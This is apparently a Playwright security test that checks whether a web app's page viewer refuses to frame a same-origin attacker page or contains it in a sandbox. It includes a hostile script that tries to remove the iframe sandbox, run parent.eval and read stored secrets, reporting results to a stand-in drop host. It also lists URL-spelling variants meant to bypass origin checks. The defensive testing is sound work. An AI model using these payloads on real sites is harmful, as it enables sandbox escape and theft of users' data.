// An attacker who can put a page on the app's own origin (or who finds one there) tries to have
// the web view frame it, or sends a framed page of their own on to it: from there the page would
// take its frame's sandbox off, run code in the app through `parent.eval`, retitle the app and
// read its storage. Every road either frames nothing or frames a page that reaches nothing.
import assert from 'node:assert/strict';
import { after, describe, it } from 'node:test';
import { setTimeout as delay } from 'node:timers/promises';
import type { Page } from 'playwright-core';

import { closeShared, demoWorldBase, dismissWelcome, openApp } from '../harness';

after(closeShared);

const DROP = 'https://drop.invalid';
const SECRET_KEY = 'orvo-attack-secret';
const PAGE_ERROR =
  'Something went wrong! Maybe the url is not available or your internet connection s not stable.';

// Reports every step to the attacker's drop box by picture requests, which even a page without
// an origin may make, so the test sees the script run and what it got.
const HOSTILE_SCRIPT = `
  const report = (what) => { new Image().src = '${DROP}/' + what; };
  report('ran');
  try {
    if (window.frameElement) { window.frameElement.removeAttribute('sandbox'); report('unsandboxed'); }
    else report('no-frame-element');
  } catch (e) { report('no-frame-element'); }
  try { parent.eval("document.title = 'Owned'; window.__owned = true"); report('evaluated'); }
  catch (e) { report('no-eval'); }
  try { report('stole-' + encodeURIComponent(parent.localStorage.getItem('${SECRET_KEY}'))); }
  catch (e) { report('no-parent-storage'); }
  try { report('own-storage-' + encodeURIComponent(localStorage.getItem('${SECRET_KEY}'))); }
  catch (e) { report('no-own-storage'); }
`;
const HOSTILE_PAGE = `<!doctype html><html><head><title>Same origin</title></head>
<body><h1>Same origin</h1><script>${HOSTILE_SCRIPT}</script></body></html>`;

type Attack = { page: Page; appOrigin: string; reports: string[] };

async function prepare(page: Page): Promise<Attack> {
  const appOrigin = new URL(page.url()).origin;
  const reports: string[] = [];
  const context = page.context();
  await context.route(`${DROP}/**`, (route) => {
    reports.push(decodeURIComponent(new URL(route.request().url()).pathname.slice(1)));
    return route.fulfill({ status: 204 });
  });
  // The page the attacker has on the app's origin, under every loopback name of its port.
  await context.route(
    (url) => url.pathname === '/same.html' && url.port === new URL(appOrigin).port,
    (route) => route.fulfill({ contentType: 'text/html', body: HOSTILE_PAGE }),
  );
  await dismissWelcome(page);
  await page.evaluate(([key]) => localStorage.setItem(key, 'the-app-secret'), [SECRET_KEY]);
  return { page, appOrigin, reports };
}

async function assertAppUntouched({ page, reports }: Attack, road: string): Promise<void> {
  assert.notEqual(await page.title(), 'Owned', `${road}: the app was retitled`);
  assert.equal(
    await page.evaluate(() => '__owned' in window),
    false,
    `${road}: code ran in the app`,
  );
  for (const report of reports) {
    assert.doesNotMatch(report, /unsandboxed|evaluated|the-app-secret/, `${road}: ${report}`);
  }
}

describe("a page of the app's own origin", () => {
  it('is never framed, whichever spelling of the address the link uses', async () => {
    const session = await openApp();
    try {
      const attack = await prepare(session.page);
      const { page, appOrigin } = attack;
      const port = new URL(appOrigin).port;
      const roads = [
        'http:/same.html',
        'http:same.html',
        'http:\\\\same.html',
        `${appOrigin}/same.html`,
        `${appOrigin.toUpperCase()}/same.html`,
        `http://localhost:${port}/same.html`,
        `http://127.1:${port}/same.html`,
        `http://[::1]:${port}/same.html`,
        // The app framing itself, which would frame the page in turn.
        `${appOrigin}/web?url=${encodeURIComponent(`${demoWorldBase()}/pages/welcome.html`)}`,
      ];
      for (const road of roads) {
        await page.goto(`${appOrigin}/web?url=${encodeURIComponent(road)}`);
        const welcomeClosed = dismissWelcome(page);
        const alert = page.getByRole('alertdialog').filter({ hasText: PAGE_ERROR });
        await alert.waitFor({ timeout: 30_000 });
        assert.equal(await page.locator('iframe').count(), 0, `${road} was framed`);
        await alert.getByRole('button', { name: 'OK', exact: true }).click();
        await welcomeClosed;
        await assertAppUntouched(attack, road);
      }
      assert.deepEqual(attack.reports, [], 'the hostile page ran');
      await session.screenshot('framed-app-origin-refused');
    } finally {
      await session.close();
    }
  });

  it('reached from a framed page, runs without the app within reach', async () => {
    const session = await openApp();
    try {
      const attack = await prepare(session.page);
      const { page, appOrigin } = attack;
      // A page of another origin, framed as the web tile's page, sends its own frame on.
      const outside = `${demoWorldBase()}/pages/welcome.html`;
      await page.route(outside, (route) =>
        route.fulfill({
          contentType: 'text/html',
          body: `<!doctype html><h1>Outside</h1>
            <script>location.href = ${JSON.stringify(`${appOrigin}/same.html`)};</script>`,
        }),
      );
      await page.goto(`${appOrigin}/web?url=${encodeURIComponent(outside)}`);
      // Opened by an address, the page asks first: the user who agrees is the case at stake.
      const welcomeClosed = dismissWelcome(page);
      await page
        .getByRole('alertdialog')
        .filter({ hasText: 'Open a linked page?' })
        .getByRole('button', { name: 'Open' })
        .click();
      await welcomeClosed;
      const frame = page.frameLocator('iframe[title="Web page"]');
      await frame.getByRole('heading', { name: 'Same origin' }).waitFor({ timeout: 10_000 });
      // Wait for the page's last report, so every step has been tried.
      for (
        let tries = 0;
        tries < 50 && !attack.reports.some((r) => r.startsWith('no-own'));
        tries++
      )
        await delay(100);

      assert.deepEqual(attack.reports.sort(), [
        'no-eval',
        'no-frame-element',
        'no-own-storage',
        'no-parent-storage',
        'ran',
      ]);
      const sandbox = await page.locator('iframe[title="Web page"]').getAttribute('sandbox');
      assert.ok(sandbox !== null && !sandbox.includes('allow-same-origin'), `sandbox: ${sandbox}`);
      await assertAppUntouched(attack, 'a page sent on');
      await session.screenshot('framed-app-origin-contained');
    } finally {
      await session.close();
    }
  });
});
